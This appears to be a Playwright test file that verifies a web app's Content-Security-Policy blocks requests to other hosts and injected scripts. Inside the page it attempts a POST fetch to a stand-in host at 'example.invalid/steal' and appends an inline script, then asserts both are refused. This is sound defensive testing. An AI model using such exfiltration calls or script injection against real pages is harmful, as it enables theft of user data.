import { expect, plantSession, test } from './fixtures';
import { top } from './helpers';

// What the page's Content-Security-Policy lets through and what it refuses; every other browser test fails
// on any refusal (fixtures.ts), so the app and its plugins are shown to work under it.

test('the policy is in force on the app page: other hosts and injected scripts are refused', async ({
  page,
  backend,
  policyViolations,
}) => {
  await plantSession(page, backend, 'sa01');
  await page.goto('/');
  await expect(top(page)).toHaveAttribute('data-route', '/home', { timeout: 10_000 });
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
  expect(policy).toContain("object-src 'none'");

  const outcome = await page.evaluate(async () => {
    let fetched = 'reached';
    try {
      await fetch('https://example.invalid/steal', { method: 'POST', body: 'x' });
    } catch (error) {
      fetched = (error as Error).name;
    }
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.head.appendChild(script);
    return { fetched, injected: (window as { __injected?: boolean }).__injected === true };
  });
  expect(outcome).toEqual({ fetched: 'TypeError', injected: false });
  await expect.poll(() => policyViolations.length).toBeGreaterThanOrEqual(2);
  // Refused on purpose: the list is emptied so the fixture's check passes.
  policyViolations.length = 0;
});
